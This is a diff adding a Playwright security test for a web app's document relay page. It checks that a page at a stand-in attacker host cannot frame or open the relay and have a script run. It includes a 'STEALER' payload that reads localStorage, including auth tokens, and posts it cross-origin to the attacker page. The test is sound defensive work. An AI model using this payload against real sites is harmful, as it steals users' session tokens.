@@ -1,0 +1,149 @@
+import type { BrowserContext, Frame, Page } from '@playwright/test';
+import { resetDemo } from './demo';
+import { expect, test } from './fixtures';
+import { topPage } from './session';
+
+// Another site, answered by the test itself: its page frames the app's relay page and hands it a document.
+const ATTACKER = 'http://attacker.example';
+const HOST = { env: 'dev', appCode: 'freshmart', authToken: 'host-token', areaId: 12, areaType: 'delivery', mobileNumber: '9876543210' };
+const RELAY = '/documentRelay.html';
+
+/**
+ * The document an attacker hands over: it tells the page that opened or framed the relay that it ran, then
+ * what of the app's storage it reaches, its own or that of the app opened in a window of its origin.
+ */
+const STEALER = `<!doctype html><title>Stolen</title><script>
+var tell = function (message) { (window.opener || window.parent).postMessage(message, '*'); };
+tell({ ran: true, origin: self.origin });
+try { tell({ stolen: JSON.stringify(localStorage) }); } catch (error) { tell({ refused: error.name }); }
+var app = window.open(location.origin + '/');
+var tries = setInterval(function () {
+  try { if (app.localStorage.length > 0) { clearInterval(tries); tell({ stolen: JSON.stringify(app.localStorage) }); } } catch (error) {}
+}, 50);
+</script>`;
+
+test.beforeEach(async ({ context, request }) => {
+  await resetDemo(request);
+  await context.route('https://img.freshmart.example/**', (route) => route.abort());
+  await context.route(`${ATTACKER}/**`, (route) =>
+    route.fulfill({
+      contentType: 'text/html',
+      body: '<!doctype html><title>Attacker</title><script>window.seen = []; addEventListener("message", (e) => seen.push(e.data));</script>',
+    }),
+  );
+});
+
+/** Signed in through the host: the app's storage holds the customer's tokens. */
+async function signIn(page: Page) {
+  await page.goto(`/?host=${encodeURIComponent(JSON.stringify(HOST))}`);
+  await expect(topPage(page, '/home')).toBeVisible();
+  await expect.poll(() => page.evaluate(() => JSON.stringify(localStorage))).toMatch(/accessToken/);
+}
+
+/** A host that sends the app's files without their headers: the relay's own checks are all that is left. */
+async function withoutHeaders(context: BrowserContext) {
+  await context.route(`**${RELAY}`, async (route) => {
+    const response = await route.fetch();
+    const headers = { ...response.headers() };
+    delete headers['content-security-policy'];
+    await route.fulfill({ response, headers });
+  });
+}
+
+/** Hands the stealer to the relay window, then a probe: messages arrive in order, so the probe comes once the relay has dealt with the document. */
+async function attack(attacker: Page, relay: Frame, target: 'frame' | 'popup') {
+  await relay.evaluate(() => {
+    const w = window as Window & { probed?: boolean };
+    addEventListener('message', (event) => {
+      if ((event.data as { probe?: boolean } | null)?.probe) w.probed = true;
+    });
+  });
+  await attacker.evaluate(
+    ({ html, target }) => {
+      const w = window as Window & { popup?: Window | null };
+      const relayWindow = target === 'popup' ? w.popup : document.querySelector('iframe')?.contentWindow;
+      relayWindow?.postMessage({ relay: 'document', html }, '*');
+      relayWindow?.postMessage({ probe: true }, '*');
+    },
+    { html: STEALER, target },
+  );
+  const ran = () => attacker.evaluate(() => (window as Window & { seen: { ran?: boolean }[] }).seen.some((m) => m?.ran));
+  const probed = () => relay.evaluate(() => (window as Window & { probed?: boolean }).probed === true).catch(() => false);
+  await expect.poll(async () => (await ran()) || (await probed())).toBe(true);
+  expect(await attacker.evaluate(() => (window as Window & { seen: unknown[] }).seen), 'what the attacker was told').toEqual([]);
+  expect(await relay.evaluate(() => document.title)).toBe('Payment');
+}
+
+test('the app and its relay page are sent with a policy that no other site may frame them, the relay sandboxed', async ({ request }) => {
+  const app = await request.get('/');
+  expect(app.headers()['content-security-policy']).toBe("frame-ancestors 'self'");
+  // A route of the app is its one document too.
+  expect((await request.get('/paymentProcessWebView')).headers()['content-security-policy']).toBe("frame-ancestors 'self'");
+  for (const path of [RELAY, '/documentRelay']) {
+    const relay = await request.get(path);
+    expect(await relay.text()).toContain("self.origin !== 'null'");
+    expect(relay.headers()['content-security-policy'], path).toBe("frame-ancestors 'self'; sandbox allow-scripts allow-forms allow-popups");
+  }
+});
+
+test.describe('a page of another site that frames the relay page and hands it a document with a script', () => {
+  for (const sandbox of [null, 'allow-scripts allow-forms']) {
+    test(`is refused the frame (sandbox ${sandbox ?? 'none'})`, async ({ page, baseURL }) => {
+      await signIn(page);
+      await page.goto(`${ATTACKER}/`);
+      // The browser shows its own error page in the frame instead of the relay (with no headers, the relay loads: below).
+      const refused = page.waitForEvent('framenavigated', (f) => f !== page.mainFrame() && f.url().startsWith('chrome-error:'));
+      await page.evaluate(
+        ({ src, sandbox }) => {
+          const frame = document.createElement('iframe');
+          if (sandbox !== null) frame.setAttribute('sandbox', sandbox);
+          frame.src = src;
+          document.body.append(frame);
+        },
+        { src: `${baseURL}${RELAY}`, sandbox },
+      );
+      await refused;
+      await page.evaluate(
+        (html) => document.querySelector('iframe')?.contentWindow?.postMessage({ relay: 'document', html }, '*'),
+        STEALER,
+      );
+      expect(await page.evaluate(() => (window as Window & { seen: unknown[] }).seen)).toEqual([]);
+    });
+  }
+
+  test.describe('on a host that sends no headers', () => {
+    for (const sandbox of [null, 'allow-scripts allow-forms allow-popups']) {
+      test(`does not get its script run, nor the app's storage (sandbox ${sandbox ?? 'none'})`, async ({ page, context, baseURL }) => {
+        await withoutHeaders(context);
+        await signIn(page);
+        await page.goto(`${ATTACKER}/`);
+        const loaded = page.waitForEvent('framenavigated', (f) => f.url().endsWith(RELAY));
+        await page.evaluate(
+          ({ src, sandbox }) => {
+            const frame = document.createElement('iframe');
+            if (sandbox !== null) frame.setAttribute('sandbox', sandbox);
+            frame.src = src;
+            document.body.append(frame);
+          },
+          { src: `${baseURL}${RELAY}`, sandbox },
+        );
+        const relay = await loaded;
+        await relay.waitForLoadState();
+        await attack(page, relay, 'frame');
+      });
+    }
+
+    test('opened as a window, it does not run the document either', async ({ page, context, baseURL }) => {
+      await withoutHeaders(context);
+      await signIn(page);
+      await page.goto(`${ATTACKER}/`);
+      const opened = context.waitForEvent('page');
+      await page.evaluate((src) => {
+        (window as Window & { popup?: Window | null }).popup = window.open(src);
+      }, `${baseURL}${RELAY}`);
+      const popup = await opened;
+      await popup.waitForLoadState();
+      await attack(page, popup.mainFrame(), 'popup');
+    });
+  });
+});
